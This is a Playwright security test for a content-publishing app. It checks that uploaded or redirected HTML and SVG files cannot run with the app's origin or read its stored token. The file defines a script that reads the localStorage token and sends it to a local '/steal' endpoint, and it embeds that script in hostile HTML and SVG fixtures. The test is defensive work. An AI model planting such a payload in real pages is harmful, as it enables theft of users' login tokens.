import { expect, test, type BrowserContext, type Page } from '@playwright/test';
import { execFileSync } from 'node:child_process';
import { copyFileSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:https';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { brenmoorProfile } from '../service/seed/brenmoor';
import { brenmoorFolders } from '../service/seed/brenmoor-feed';
import { E2E_ADMIN_TOKEN, useFreshService } from './fresh-service';
import { contentCard, shot, signInToHome } from './user-steps';

/**
 * `ownFiles` is required because the tests write into `filesDir`; without it that path is the seed
 * folder in the repository. The call also has to stand above the `beforeAll` below: hooks run in
 * the order they are registered, and `filesDir` points into the new folder only after the first
 * one has run.
 */
const service = useFreshService({ ownFiles: true });
// The outside site below has a certificate of its own making.
test.use({ ignoreHTTPSErrors: true });

interface ScriptReport {
  /**
   * Taken from `self.origin`, which is the text 'null' in a sandboxed document, where
   * `location.origin` would still name the host of its address.
   */
  origin: string;
  /**
   * Three outcomes differ: 'unreadable' when touching localStorage throws, null when storage opens
   * but holds no token, and the stored text otherwise. The test accepts only the first.
   */
  token: string | null;
}

/**
 * A script that reads the app's token where it can, reports where it ran through a binding
 * the test exposes, and sends what it read to the outside site.
 */
const probe = (sink: string) =>
  `var token = 'unreadable'; try { token = localStorage.getItem('token'); } catch (e) {}
   try { window.reportScript({ origin: self.origin, token: token }); } catch (e) {}
   new Image().src = '${sink}/steal?t=' + encodeURIComponent(token);`;
const hostilePage = (sink: string) => `<!doctype html><title>Hostile</title><h1>Hostile page</h1><script>${probe(sink)}</script>`;
/**
 * SVG is parsed as XML, so the CDATA section keeps a `<` or `&` in the script from being read as
 * markup.
 */
const hostileSvg = (sink: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" width="100" height="100"><script><![CDATA[${probe(sink)}]]></script></svg>`;

let outside: Server;
/**
 * Empty until the server listens, since the port is not known before. The request handler reads it
 * at each request, so it sees the final value.
 */
let outsideOrigin = '';
const stolen: string[] = [];

test.beforeAll(async () => {
  // Holds only the key and the certificate. Both are read into memory when the server is created,
  // so the folder can go at the end of the server's setup.
  const dir = mkdtempSync(join(tmpdir(), 'halden-outside-'));
  execFileSync(
    'openssl',
    ['req', '-x509', '-newkey', 'rsa:2048', '-nodes', '-days', '1', '-subj', '/CN=127.0.0.1', '-addext', 'subjectAltName=IP:127.0.0.1', '-keyout', join(dir, 'key.pem'), '-out', join(dir, 'cert.pem')],
    { stdio: 'ignore' },
  );
  outside = createServer({ key: readFileSync(join(dir, 'key.pem')), cert: readFileSync(join(dir, 'cert.pem')) }, (request, response) => {
    const url = new URL(request.url ?? '/', 'https://outside');
    // `/to?url=X` answers a redirect to X, which lets a web item with an outside address end at a
    // file of the service.
    if (url.pathname === '/to') {
      response.writeHead(302, { location: url.searchParams.get('url') ?? '/' }).end();
    } else if (url.pathname === '/steal') {
      // `searchParams.get` undoes the probe's `encodeURIComponent`, so the entries compare
      // directly with the token or with 'unreadable'.
      stolen.push(url.searchParams.get('t') ?? '');
      response.writeHead(204).end();
    } else {
      response.writeHead(200, { 'content-type': 'text/html' }).end(hostilePage(outsideOrigin));
    }
  });
  // Port 0 lets the system pick a free port; `address()` can tell which one only once the server
  // is listening.
  await new Promise<void>((ready) => outside.listen(0, '127.0.0.1', ready));
  outsideOrigin = `https://127.0.0.1:${(outside.address() as AddressInfo).port}`;
  rmSync(dir, { recursive: true, force: true });

  // The files are written after the server listens because their scripts contain its address, port
  // included.
  const files = service.filesDir;
  writeFileSync(join(files, 'public', 'hostile.html'), hostilePage(outsideOrigin));
  writeFileSync(join(files, 'public', 'hostile.svg'), hostileSvg(outsideOrigin));
  writeFileSync(join(files, 'content', 'hostile.html'), hostilePage(outsideOrigin));
  writeFileSync(join(files, 'content', 'hostile.svg'), hostileSvg(outsideOrigin));
  // These two start as a real PDF and a real PNG under misleading names, so that publishing
  // accepts them. The test overwrites them with hostile content later.
  copyFileSync(join(files, 'content', 'q1-results.pdf'), join(files, 'content', 'swapped-report.html'));
  copyFileSync(join(files, 'content', 'org-chart.png'), join(files, 'content', 'swapped-chart.svg'));
});
test.afterAll(() => {
  // `close` alone lets connections that are in use finish first, so they are ended before it.
  outside.closeAllConnections();
  outside.close();
});

/**
 * Hands back the raw response, whatever its status, so that a refusal can be examined too. The
 * item's fields are spread last and can replace the default folder and share setting.
 */
async function publish(baseURL: string, item: Record<string, unknown>): Promise<Response> {
  return fetch(`${baseURL}/api/admin/content-feed-profiles/${brenmoorProfile._id}/content`, {
    method: 'POST',
    headers: { authorization: `Bearer ${E2E_ADMIN_TOKEN}`, 'content-type': 'application/json' },
    body: JSON.stringify({ contentFolder: brenmoorFolders.news._id, share: 'SHARE_ENABLED', ...item }),
  });
}

async function published(baseURL: string, item: Record<string, unknown>): Promise<string> {
  const response = await publish(baseURL, item);
  expect(response.status).toBe(201);
  return ((await response.json()) as { _id: string })._id;
}

/** Every script that runs in any frame of the context reports here. */
async function watchScripts(context: BrowserContext): Promise<{ reports: ScriptReport[]; violations: string[] }> {
  const reports: ScriptReport[] = [];
  const violations: string[] = [];
  // Bindings reach every frame of every page in the context, also after navigation, so tabs and
  // iframes opened later report into the same arrays.
  await context.exposeBinding('reportScript', (_source, report: ScriptReport) => void reports.push(report));
  await context.exposeBinding('reportViolation', (_source, violation: string) => void violations.push(violation));
  // Runs in each new document before its own scripts, so early violations are caught as well. The
  // leading origin in the text lets the test pick out those of the app's own pages.
  await context.addInitScript(() =>
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = (window as unknown as { reportViolation?: (text: string) => void }).reportViolation;
      report?.(`${location.origin}: ${event.violatedDirective} ${event.blockedURI}`);
    }),
  );
  return { reports, violations };
}

/**
 * The app stores the token as JSON. Parsing takes the quotes off, which both the Bearer header and
 * the later search through the requests need.
 */
const storedToken = async (page: Page) => (await page.evaluate(() => JSON.parse(localStorage.getItem('token') ?? 'null') as string))!;

test('the service refuses to publish a page or a drawing as a document or a picture', async ({ baseURL }) => {
  for (const [contentType, s3Key, expected] of [
    ['CONTENT_PDF', 'hostile.html', 'hostile.html is not a PDF document'],
    ['CONTENT_IMAGE', 'hostile.svg', 'hostile.svg is not a PNG, JPEG, GIF or WebP image'],
  ]) {
    const response = await publish(baseURL!, { title: s3Key, contentType, s3Key });
    expect(response.status).toBe(422);
    expect(((await response.json()) as { message: string }).message).toContain(expected);
  }
});

test('no hostile file runs as the app, whichever way it is opened, and the token never leaves', async ({ page, context, baseURL }) => {
  // The bindings and the request listener have to be in place before the sign-in, or the first
  // page loads would go unobserved.
  const { reports, violations } = await watchScripts(context);
  const sentAnywhere: string[] = [];
  // Records addresses and bodies but no headers, so a token sent as an authorization header does
  // not count as leaked.
  context.on('request', (request) => sentAnywhere.push(`${request.url()} ${request.postData() ?? ''}`));

  // Files that fitted their items when published, and were swapped for hostile ones afterwards;
  // their names say what they hold now, which a browser would go by.
  const pdfId = await published(baseURL!, { title: 'Swapped report', contentType: 'CONTENT_PDF', s3Key: 'swapped-report.html' });
  const imageId = await published(baseURL!, { title: 'Swapped chart', contentType: 'CONTENT_IMAGE', s3Key: 'swapped-chart.svg' });
  copyFileSync(join(service.filesDir, 'content', 'hostile.html'), join(service.filesDir, 'content', 'swapped-report.html'));
  copyFileSync(join(service.filesDir, 'content', 'hostile.svg'), join(service.filesDir, 'content', 'swapped-chart.svg'));

  await signInToHome(page);
  const token = await storedToken(page);
  const signedAddress = async (id: string) => {
    const answer = await page.request.get(`/api/content/${id}/signedurl`, { headers: { authorization: `Bearer ${token}` } });
    return ((await answer.json()) as { url: string }).url;
  };
  const pdfAddress = await signedAddress(pdfId);
  const imageAddress = await signedAddress(imageId);

  // Web items whose outside address redirects to the hostile files, and one that stays outside.
  const redirectTo = (url: string) => `${outsideOrigin}/to?url=${encodeURIComponent(url)}`;
  const webItems = {
    'Redirect to a page': redirectTo(`${baseURL}/files/public/hostile.html`),
    'Redirect to a document': redirectTo(pdfAddress),
    'Redirect to a drawing': redirectTo(imageAddress),
    'An outside page': `${outsideOrigin}/page`,
  };
  for (const [title, webUrl] of Object.entries(webItems)) {
    await published(baseURL!, { title, contentType: 'CONTENT_WEB', webUrl, cacheable: false });
  }

  // A tab of the same context shares the app's localStorage, so a script running here with the
  // app's origin could read the token.
  const tab = await context.newPage();
  await tab.goto(`/share/contentshare.html?id=${pdfId}`);
  await tab.getByRole('link', { name: 'Open the document' }).click();
  // Either text only shows that the answer has arrived. Whether a script ran with the app's origin
  // is decided by the reports at the end.
  await expect(tab.locator('body')).toContainText(/This file does not fit its item|Hostile page/);
  for (const address of [pdfAddress, imageAddress, `${baseURL}/files/public/hostile.html`]) {
    await tab.goto(address, { waitUntil: 'load' });
  }
  // The wait starts before the navigation so that the download event cannot slip by. `goto`
  // rejects when an address turns into a download, hence the swallowed error.
  const download = tab.waitForEvent('download');
  await tab.goto(`${baseURL}/files/public/hostile.svg`).catch(() => undefined);
  expect((await download).suggestedFilename()).toBe('hostile.svg');
  await tab.close();

  // The items were published after the sign-in, so the app needs a sync before it can list them.
  await page.getByRole('button', { name: 'Refresh' }).click();
  await page.getByRole('main').getByRole('button', { name: brenmoorFolders.news.title }).click();
  for (const title of Object.keys(webItems)) {
    await contentCard(page, title).getByRole('button', { name: new RegExp(title) }).click();
    const browser = page.getByRole('dialog', { name: 'Web page' });
    const frame = browser.frameLocator('iframe');
    // The page, the refusal the service answers (shown as text) or the drawing has arrived.
    await expect(frame.locator('h1, pre, svg').first()).toBeAttached();
    if (title === 'Redirect to a page') await shot(page, 'hostile-page-in-frame');
    await browser.getByRole('button', { name: 'Close' }).click();
    await expect(browser).toBeHidden();
  }

  // The outside page's script did run, in an origin of its own, where the token is out of reach.
  await expect.poll(() => reports.length).toBeGreaterThan(0);
  // Turning reports into text lets the set drop repeats. Exactly one distinct report may remain,
  // so a single script with another origin, or with a null token, fails the test.
  expect(new Set(reports.map((report) => JSON.stringify(report)))).toEqual(new Set([JSON.stringify({ origin: 'null', token: 'unreadable' })]));
  expect(new Set(stolen)).toEqual(new Set(['unreadable']));
  expect(sentAnywhere.filter((request) => request.includes(token))).toEqual([]);
  // Nor was any script of theirs so much as stopped by the app page's own policy.
  expect(violations.filter((violation) => violation.startsWith(new URL(baseURL!).origin))).toEqual([]);
});
